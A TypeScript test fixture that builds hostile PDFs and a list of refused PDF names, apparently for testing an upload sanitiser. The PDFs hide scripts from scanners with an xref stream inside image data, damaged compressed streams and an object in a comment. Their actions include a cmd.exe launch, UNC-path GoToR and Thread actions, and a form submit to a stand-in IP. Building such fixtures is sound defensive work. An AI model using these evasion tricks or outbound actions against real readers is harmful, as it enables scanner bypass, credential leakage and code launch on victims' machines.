// Hostile PDFs whose scripts, launches and attachments hide where a reader of its own
// might not look (each is read by real readers: poppler, qpdf, pdf.js), for the tests and
// the bench.
import { deflateSync } from 'node:zlib';
import { latin1, objectStreamOf, pageOf, pdfOf, streamOf } from './upload-fixtures.js';

const script = '<< /S /JavaScript /JS (app.alert(1)) >>';
const unc = '\\\\\\\\198.51.100.1\\\\s\\\\x.pdf';

/** Every character of a name written as a #xx escape. */
export const escaped = (name: string): string =>
  [...name].map((c) => `#${c.charCodeAt(0).toString(16).padStart(2, '0')}`).join('');

/** The names a reader of its own would refuse, each in the places a script may stand. */
export const REFUSED_NAMES = [
  'JS',
  'JavaScript',
  'Launch',
  'SubmitForm',
  'ImportData',
  'GoToE',
  'GoToR',
  'Thread',
  'RichMedia',
  'EmbeddedFile',
  'EmbeddedFiles',
  'FileAttachment',
  'XFA',
  'AA',
  'OpenAction',
];

/** One xref stream over `objects` (numbered from 1), the stream itself last, unfiltered. */
function xrefStream(
  offsets: { type: number; a: number; b: number }[],
  extra: string,
): { dict: string; data: Buffer } {
  const rows = Buffer.alloc((offsets.length + 1) * 7);
  rows.writeUInt8(0, 0);
  offsets.forEach((o, i) => {
    rows.writeUInt8(o.type, (i + 1) * 7);
    rows.writeUInt32BE(o.a, (i + 1) * 7 + 1);
    rows.writeUInt16BE(o.b, (i + 1) * 7 + 5);
  });
  return {
    dict: `/Type /XRef /Size ${offsets.length + 1} /W [1 4 2] ${extra}`,
    data: rows,
  };
}

/**
 * A file whose real cross-reference is an xref stream inside an uncompressed image's data
 * (named by startxref); it names an object stream holding the catalogue with its scripts.
 */
function xrefInImage(hybrid = false): Buffer {
  const inner = objectStreamOf(
    hybrid
      ? [
          `<< /JavaScript << /Names [(a) 8 0 R] >> /EmbeddedFiles << /Names [(run.exe) << /Type /Filespec /F (run.exe) /EF << /F 6 0 R >> >>] >> >>`,
          `<< /S /Launch /F (cmd.exe) /Win << /F (cmd.exe) /P (/c calc) >> /Next ${script} >>`,
        ]
      : [
          `<< /Type /Catalog /Pages 2 0 R /OpenAction 8 0 R /Names << /JavaScript << /Names [(a) 8 0 R] >> >> >>`,
          script,
        ],
    7,
  );
  const head = latin1('%PDF-1.7\n');
  const objs = [
    hybrid
      ? '<< /Type /Catalog /Pages 2 0 R /OpenAction 8 0 R /Names 7 0 R >>'
      : '<< /Type /Catalog /Pages 2 0 R >>',
    '<< /Type /Pages /Kids [3 0 R] /Count 1 >>',
    '<< /Type /Page /Parent 2 0 R /MediaBox [0 0 595 842] /Contents 4 0 R >>',
    streamOf('', latin1('BT /F1 14 Tf 40 780 Td (Death certificate) Tj ET')).toString('latin1'),
  ];
  let text = head.toString('latin1');
  const offsets: number[] = [];
  for (const [i, o] of objs.entries()) {
    offsets.push(text.length);
    text += `${i + 1} 0 obj\n${o}\nendobj\n`;
  }
  offsets.push(text.length);
  text += `5 0 obj\n${inner.toString('latin1')}\nendobj\n`;
  // Object 6: an image whose data holds the xref stream (object 9).
  const imageAt = text.length;
  const before = latin1('\x80'.repeat(64));
  const xrefOffset = imageAt; // placeholder, fixed below
  const entries = [
    { type: 1, a: offsets[0]!, b: 0 },
    { type: 1, a: offsets[1]!, b: 0 },
    { type: 1, a: offsets[2]!, b: 0 },
    { type: 1, a: offsets[3]!, b: 0 },
    { type: 1, a: offsets[4]!, b: 0 },
    { type: 1, a: imageAt, b: 0 },
    { type: 2, a: 5, b: 0 },
    { type: 2, a: 5, b: 1 },
    { type: 1, a: xrefOffset, b: 0 },
  ];
  const imageHead = (len: number) =>
    `6 0 obj\n<< /Type /XObject /Subtype /Image /Width 1 /Height ${len} /ColorSpace /DeviceGray /BitsPerComponent 8 /Length ${len} >>\nstream\n`;
  // The xref stream's offset depends on the image head's length, which depends on the data's.
  let data = Buffer.alloc(0);
  let xrefAt = 0;
  for (let pass = 0; pass < 3; pass++) {
    const headLen = imageHead(data.length || 400).length;
    xrefAt = imageAt + headLen + before.length;
    entries[8] = { type: 1, a: xrefAt, b: 0 };
    const x = xrefStream(entries, hybrid ? '/Root 1 0 R' : '/Root 7 0 R');
    const xref = Buffer.concat([
      latin1(`9 0 obj\n<< ${x.dict} /Length ${x.data.length} >>\nstream\n`),
      x.data,
      latin1('\nendstream\nendobj\n'),
    ]);
    data = Buffer.concat([before, xref, latin1('\x80'.repeat(64))]);
  }
  const file = Buffer.concat([
    latin1(text),
    latin1(imageHead(data.length)),
    data,
    latin1('\nendstream\nendobj\n'),
  ]);
  if (!hybrid) return Buffer.concat([file, latin1(`startxref\n${xrefAt}\n%%EOF\n`)]);
  // The table names objects 1 to 6; 7 and 8 only the xref stream in the image does.
  const table =
    `xref\n0 7\n0000000000 65535 f \n` +
    [...offsets, imageAt].map((o) => `${String(o).padStart(10, '0')} 00000 n \n`).join('') +
    `trailer\n<< /Size 10 /Root 1 0 R /XRefStm ${xrefAt} >>\nstartxref\n${file.length}\n%%EOF\n`;
  return Buffer.concat([file, latin1(table)]);
}

/** An object stream with its scripts whose Flate data is damaged at its end. */
function damagedObjectStream(cut: 'adler' | 'tail'): Buffer {
  const data = latin1(`6 0 ${script}\n`);
  const z = deflateSync(data);
  const broken =
    cut === 'adler'
      ? Buffer.concat([z.subarray(0, -1), Buffer.from([z[z.length - 1]! ^ 0xff])])
      : z.subarray(0, -4);
  return pageOf(
    '/OpenAction 6 0 R /Names << /JavaScript << /Names [(a) 6 0 R] >> >>',
    streamOf('/Type /ObjStm /N 1 /First 4 /Filter /FlateDecode', broken),
  );
}

export const HOSTILE_PDFS: { name: string; bytes: Buffer }[] = [
  {
    name: 'an xref stream hidden in an image, naming scripts in an object stream',
    bytes: xrefInImage(),
  },
  {
    name: 'a hybrid file whose /XRefStm in an image names a launch, an .exe and a script',
    bytes: xrefInImage(true),
  },
  {
    name: 'an object stream of scripts with a flipped Adler-32',
    bytes: damagedObjectStream('adler'),
  },
  {
    name: 'an object stream of scripts with its last 4 bytes cut',
    bytes: damagedObjectStream('tail'),
  },
  {
    name: 'a Rendition script in an object stream whose /Type is a reference',
    bytes: pageOf(
      '/OpenAction 6 0 R',
      streamOf(
        '/Type 9 0 R /N 1 /First 4 /Filter /FlateDecode',
        deflateSync(latin1('6 0 << /S /Rendition /OP 0 /JS (app.alert(1)) >>')),
      ),
      '/ObjStm',
    ),
  },
  {
    name: 'a Rendition script in an object the xref names inside a comment',
    bytes: (() => {
      const inner = '9 0 obj << /S /Rendition /OP 0 /JS (app.alert(1)) >> endobj';
      const doc = pageOf('/OpenAction 9 0 R', `<< >>\n%${inner}`);
      const at = doc.indexOf(latin1(inner));
      const trailer = doc.lastIndexOf(latin1('trailer'));
      return Buffer.concat([
        doc.subarray(0, trailer),
        latin1(`xref\n9 1\n${String(at).padStart(10, '0')} 00000 n \n`),
        latin1(doc.subarray(trailer).toString('latin1').replace('/Size 6', '/Size 10')),
      ]);
    })(),
  },
  {
    name: 'a GoToR to a UNC path when opened',
    bytes: pageOf(`/OpenAction << /S /GoToR /F (${unc}) /D [0 /Fit] >>`),
  },
  {
    name: 'a Thread action to a UNC path on a link',
    bytes: pdfOf([
      '<< /Type /Catalog /Pages 2 0 R >>',
      '<< /Type /Pages /Kids [3 0 R] /Count 1 >>',
      '<< /Type /Page /Parent 2 0 R /MediaBox [0 0 595 842] /Contents 4 0 R /Annots [5 0 R] /AA << /O 6 0 R >> >>',
      streamOf('', latin1('BT /F1 14 Tf 40 780 Td (Death certificate) Tj ET')),
      `<< /Type /Annot /Subtype /Link /Rect [0 0 595 842] /A << /S /Thread /F (${unc}) /D 0 >> >>`,
      script,
    ]),
  },
  {
    name: 'a page with a file attachment, a widget with a submit action and an XML form',
    bytes: pdfOf([
      '<< /Type /Catalog /Pages 2 0 R /AcroForm << /Fields [6 0 R] /XFA 8 0 R >> >>',
      '<< /Type /Pages /Kids [3 0 R] /Count 1 >>',
      '<< /Type /Page /Parent 2 0 R /MediaBox [0 0 595 842] /Contents 4 0 R /Annots [5 0 R 6 0 R] >>',
      streamOf('', latin1('BT /F1 14 Tf 40 780 Td (Death certificate) Tj ET')),
      '<< /Type /Annot /Subtype /FileAttachment /Rect [0 0 20 20] /FS << /Type /Filespec /F (a.exe) /EF << /F 7 0 R >> >> >>',
      '<< /Type /Annot /Subtype /Widget /FT /Tx /T (name) /Rect [50 50 200 70] /A << /S /SubmitForm /F (https://198.51.100.1/x) >> >>',
      streamOf('/Type /EmbeddedFile', latin1('MZ\x90\0')),
      streamOf('', latin1('<xdp:xdp><script>app.alert(1)</script></xdp:xdp>')),
    ]),
  },
];
